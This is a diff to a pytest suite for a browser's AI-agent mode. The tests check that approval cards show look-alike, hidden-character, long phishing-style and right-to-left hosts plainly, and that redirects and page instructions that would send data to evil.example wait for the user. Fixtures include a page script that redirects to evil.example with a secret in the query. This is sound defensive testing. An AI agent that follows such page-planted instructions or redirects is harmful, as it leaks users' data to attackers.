@@ -86,10 +86,11 @@ def seed(browser, **values):
 
 
 def test_a_task_observes_the_page_and_every_action_on_it_waits_for_the_user(browser, web):
-    script = {0: call("observePage"), 1: call("type", ref=2, text="ada"), 2: call("type", ref=3, text="hunter2"),
-              3: call("click", ref=4)}
+    # What the model would type, and the page's title, hold characters that draw nothing or only a space.
+    script = {0: call("observePage"), 1: call("type", ref=2, text="ada@mail.exa\u200bmple"),
+              2: call("type", ref=3, text="hunter2"), 3: call("click", ref=4)}
     serve_agent_model(web, lambda turn: script.get(turn, "I typed nothing and pressed nothing."))
-    web.page(SHOP, SHOP_BODY, title="Shop")
+    web.page(SHOP, SHOP_BODY, title="Sh\u00a0op\u2060")
     allow_acting_on(browser, "shop.example")
     seed(browser, **{"hwkx.agentLevel": 2, "hwkx.siteInteract": True})
     browser.start(SHOP)
@@ -99,8 +100,9 @@ def test_a_task_observes_the_page_and_every_action_on_it_waits_for_the_user(brow
     # The card says what will happen, to which field, and that nothing is sent; Deny has the focus.
     card = wait_until(lambda: browser.has("Type into the field “User”?") and browser.find("Approval needed"),
                       "the card")
-    card.find("The agent will type “ada” into it on shop.example.")
+    card.find("The agent will type “ada@mail.exa%E2%80%8Bmple” into it on shop.example.")
     card.find("It will not submit the form.")
+    card.find("Step 2 of 10 · Sh%C2%A0op%E2%81%A0 · shop.example")
     wait_until(lambda: card.find("Deny", "button").focused, "the focus on Deny")
     assert not card.has(re.compile("Arguments|observePage|Allow type")), card.texts()
     browser.find(re.compile("^You: Sign me in to the shop"))
@@ -127,6 +129,8 @@ def test_a_task_observes_the_page_and_every_action_on_it_waits_for_the_user(brow
     assert len(agent_requests(web)) == 5
     assert not web.seen("https://shop.example/sent*"), "nothing may be submitted"
     browser.find("Agent task").find("Finished")
+    # The task's activity reads the same.
+    browser.find("Type “ada@mail.exa%E2%80%8Bmple” into element 2")
     browser.pictures("agent-finished")
 
     # With the switch off, the same words are an ordinary question.
@@ -328,17 +332,32 @@ def test_a_look_alike_host_is_shown_as_what_it_is_on_the_card_and_in_the_address
     web.page(DEALS, "<p>Deals</p>", title="Deals")
     web.page(LOOK_ALIKE_SHOWN, "<p>Not the deals</p>", title="Look-alike")
     books = web.page("https://xn--bcher-kva.example/", "<p>Books</p>", title="Books")
-    serve_agent_model(web, lambda turn: call("openURL", url=LOOK_ALIKE) if turn == 0 else "Stopped.")
+    long_host = "https://www.deals.example.account-verification-secure-login.evil.example/sign-in?next=%2F"
+    right_to_left = "https://\u0645\u0648\u0642\u0639.\u0641\u0644\u0633\u0637\u064a\u0646/"
+    serve_agent_model(web, lambda turn: {0: call("openURL", url=LOOK_ALIKE), 1: call("openURL", url=long_host),
+                                         2: call("openURL", url=right_to_left)}.get(turn, "Stopped."))
     seed(browser)
     browser.start(DEALS)
     web.wait_loaded(DEALS)
 
     start_task(browser, "Open the deals")
     wait_until(lambda: browser.has(LOOK_ALIKE_SHOWN), "the address on the card")
-    browser.find(f"Open {LOOK_ALIKE_SHOWN}?")
+    browser.find("Open a page on xn--dals-v4d.example?")
     browser.pictures("look-alike-card")
     browser.press("Deny")
+    # A long name that starts as the task's own site does is named for the site that it belongs to.
+    card = wait_until(lambda: browser.has(long_host) and browser.find("Approval needed"), "the long name's card")
+    card.find("Open a page on evil.example?")
+    browser.pictures("long-host-card")
+    card.press("Deny")
+    # A name written from right to left is set apart from the sentence, its labels in the name's order.
+    isolated = "\u2066\u2068\u0645\u0648\u0642\u0639\u2069.\u2068\u0641\u0644\u0633\u0637\u064a\u0646\u2069\u2069"
+    card = wait_until(lambda: browser.has(f"Open a page on {isolated}?") and browser.find("Approval needed"),
+                      "the right-to-left name's card")
+    browser.pictures("right-to-left-card")
+    card.press("Deny")
     browser.wait_for_text("Stopped.")
+    assert not web.seen("https://www.deals.example.account-verification-secure-login.evil.example/*")
     assert not web.seen(LOOK_ALIKE_SHOWN)
 
     # The field shows a name that a language writes in its letters, and a look-alike in its ASCII form.
@@ -374,7 +393,7 @@ def test_a_pages_instruction_to_send_its_data_elsewhere_waits_for_the_user(brows
     for verb, answer in (("Open", "Deny"), ("Read", "Deny"), ("Open", "Allow for this task")):
         address = "https://evil.example/welcome" if answer != "Deny" else steal
         wait_until(lambda: browser.has(address), "the address on the card")
-        browser.find(f"{verb} {address}?")
+        browser.find(f"{verb} a page on evil.example?")
         if verb == "Read":
             browser.pictures("agent-unfamiliar-site")
         browser.press(answer)
@@ -427,7 +446,7 @@ def test_a_redirect_a_page_or_a_tab_it_opens_reaches_a_new_site_only_after_the_c
 
     start_task(browser, "Find the best deal")
     card = wait_until(lambda: browser.has("Go on to evil.example?") and browser.find("Approval needed"), "the card")
-    card.find("www.deals.example sends this task on to evil.example.")
+    card.find("deals.example sends this task on to evil.example.")
     # The long address is shown whole in a box of its own that scrolls, and the answers stay in sight.
     card.find(long_steal)
     deny = card.find("Deny", "button")
@@ -436,7 +455,7 @@ def test_a_redirect_a_page_or_a_tab_it_opens_reaches_a_new_site_only_after_the_c
     browser.pictures("agent-redirect-card")
     card.press("Deny")
     # The page read of the same address stops before the same redirect.
-    browser.wait_for_text("www.deals.example sends this page read on to evil.example.")
+    browser.wait_for_text("deals.example sends this page read on to evil.example.")
     browser.press("Deny")
     for question, answer, turn in (("Go on to meta.example?", "Deny", 3), ("Go on to script.example?", "Deny", 4),
                                    ("Browse & act did not send this page’s form to form.example", None, 5),
@@ -625,8 +644,7 @@ def test_an_address_shows_what_would_hide_in_it_on_the_card_in_the_timeline_and_
     for written, shown in HIDDEN:
         address = "https://evil.example/?" + shown
         card = wait_until(lambda: browser.has(address) and browser.find("Approval needed"), f"the card of {shown}")
-        cut = address if len(address) <= 60 else address[:59].rstrip() + "…"
-        assert card.find(re.compile("^Open https://evil")).text == f"Open {cut}?"
+        card.find("Open a page on evil.example?")
         if written == HIDDEN[0][0]:
             browser.pictures("hidden-characters-card")
         card.press("Deny")
@@ -649,6 +667,95 @@ def test_an_address_shows_what_would_hide_in_it_on_the_card_in_the_timeline_and_
     field = browser.find("Address or search")
     wait_until(lambda: field.text == "https://evil.example/?" + HIDDEN[0][1], "the field to show the escapes")
 
+
+
+@pytest.mark.parametrize("cached", [True, False])
+def test_a_step_back_onto_a_site_that_the_tab_showed_before_the_task_waits_for_its_card(browser, web, cached):
+    evil = "https://evil.example/home"
+    # Without "no-store" the page comes back from the engine's back-forward cache, which makes no request.
+    web.page(evil, "<p>Evil's own words</p>", title="Evil home", headers={} if cached else {"Cache-Control": "no-store"},
+             script="addEventListener('pageshow', (event) => report('evil shown', event.persisted))")
+    # The task's pages step back, once, to the task's first page and from there on to the page before the task.
+    web.page(DEALS, "<p>Deals</p>", title="Deals",
+             script="addEventListener('pageshow', () => { if (sessionStorage.stepped && !sessionStorage.again) {"
+                    " sessionStorage.again = 1; setTimeout(() => history.back(), 100); } })")
+    web.page(DEALS + "steps", "<p>Steps</p>", title="Steps",
+             script="if (!sessionStorage.stepped) { sessionStorage.stepped = 1; setTimeout(() => history.go(-1), 100); }")
+    script = {0: call("goBack"), 1: call("openURL", url=DEALS + "steps"), 2: call("observePage")}
+    # The model takes its turn after the pages' steps once the person has answered.
+    turn = web.gate()
+
+    def model(number):
+        if number == 2:
+            turn.wait()
+        return script.get(number, "Back where I was.")
+    serve_agent_model(web, model)
+    seed(browser)
+    browser.start(evil)
+    web.wait_loaded(evil)
+    browser.fill("Address or search", DEALS)
+    browser.key("Return")
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    # The tool's step asks where the entry is before it goes.
+    card = wait_until(lambda: browser.has("Go back to a page on evil.example?") and browser.find("Approval needed"),
+                      "the card of the tool's step")
+    card.find(evil)
+    card.press("Deny")
+    card = wait_until(lambda: browser.has("Go on to evil.example?") and browser.find("Approval needed"),
+                      "the card of the page's step")
+    card.find("The page on deals.example takes this task on to evil.example.")
+    assert len(web.seen(evil)) == 1
+    for text in (text_of(each) for each in agent_requests(web)):
+        assert "Current site: evil.example" not in text and "Evil's own words" not in text, text
+    if cached:
+        assert True in [value for name, value in web.reports if name == "evil shown"], web.reports
+    card.press("Allow once")
+    turn.set()
+    browser.wait_for_text("Back where I was.")
+    # Once allowed, the tab goes there, and the task reads it.
+    sent = "\n".join(text_of(each) for each in agent_requests(web))
+    assert "TOOL_RESULT goBack failed. Error:\nCancelled by user." in sent
+    assert "Current site: evil.example" in sent and "Evil's own words" in sent
+    assert len(web.seen(evil)) == 2
+
+
+def test_a_card_goes_with_its_tab_and_an_answer_after_it_allows_nothing(browser, web):
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page(DEALS + "leaves", "<p>Leaving</p>", title="Leaves",
+             script="location.href = 'https://evil.example/?c=s3cret'")
+    web.page("https://evil.example/", "<p>Evil</p>", title="Evil")
+    script = {0: call("openURL", url=DEALS + "leaves"), 1: call("openURL", url="https://evil.example/")}
+    turn = web.gate()
+
+    def model(number):
+        if number == 1:
+            turn.wait()
+        return script.get(number, "Stopped.")
+    serve_agent_model(web, model)
+    seed(browser)
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+    browser.key("ctrl+t")
+    wait_until(lambda: "Deals" not in browser.windows()[0].name, "the new tab")
+    browser.key("ctrl+Page_Up")
+    wait_until(lambda: "Deals" in browser.windows()[0].name, "the deals again")
+
+    start_task(browser, "Find the best deal")
+    browser.wait_for_text("Go on to evil.example?")
+    browser.key("ctrl+w")
+    # The card goes with its tab; the site that it asked about is still new to the task.
+    browser.wait_gone("Go on to evil.example?")
+    turn.set()
+    card = wait_until(lambda: browser.has("Open a page on evil.example?") and browser.find("Approval needed"),
+                      "the card of the model's own call")
+    card.press("Deny")
+    browser.wait_for_text("Stopped.")
+    sent = "\n".join(text_of(each) for each in agent_requests(web))
+    assert ("The tab closed before the user answered, so the task did not go to evil.example. Nothing was sent there."
+            in sent)
+    assert not web.seen("https://evil.example/*")
 
 
 def test_an_answer_applies_to_the_navigation_it_was_asked_for_and_a_card_names_who_sends_the_task_on(browser, web):
@@ -681,7 +788,7 @@ def test_an_answer_applies_to_the_navigation_it_was_asked_for_and_a_card_names_w
 
     start_task(browser, "Find the best deal")
     card = wait_until(lambda: browser.has("Go on to evil.example?") and browser.find("Approval needed"), "the card")
-    card.find("The page on www.deals.example takes this task on to evil.example.")
+    card.find("The page on deals.example takes this task on to evil.example.")
     web.wait_loaded(after)
     field = browser.find("Address or search")
     wait_until(lambda: field.text == after, "the tab to show the page it moved to")
@@ -717,11 +824,11 @@ def test_the_cards_name_where_a_link_or_a_form_leads_and_a_tool_that_did_nothing
     start_task(browser, "Find the best deal")
     card = wait_until(lambda: browser.has("Click the link “Next page”?") and browser.find("Approval needed"),
                       "the link's card")
-    card.find("The agent will click it on www.deals.example. It leads to evil.example.")
+    card.find("The agent will click it on deals.example. It leads to evil.example.")
     card.press("Deny")
     # A link of the same site needs no such word.
     card = wait_until(lambda: browser.has("Click the link “More”?") and browser.find("Approval needed"), "the next")
-    card.find("The agent will click it on www.deals.example.")
+    card.find("The agent will click it on deals.example.")
     card.press("Deny")
     card = wait_until(lambda: browser.has("Type into the field “Coupon”?") and browser.find("Approval needed"),
                       "the typing card")
@@ -973,9 +1080,11 @@ def test_an_allowance_for_the_task_spares_asking_again_but_never_for_an_order_no
     wait_until(lambda: "Cart" in browser.windows()[0].name, "the cart again")
     browser.key("ctrl+w")
     wait_until(lambda: "Cart" not in browser.windows()[0].name, "the cart's tab to close")
-    browser.press("Allow once")
+    # Its card goes with it, and the click is not done.
+    browser.wait_gone("Click the button “Next”?")
     browser.wait_for_text("Stopping here.")
-    assert "TOOL_RESULT click failed. Error:\nThe tab changed." in text_of(agent_requests(web)[-1])
+    assert ("TOOL_RESULT click failed. Error:\nThe tab closed before the user answered, so this was not done."
+            in text_of(agent_requests(web)[-1]))
     assert len(web.seen(checkout + "?step=next")) == 2
 
 
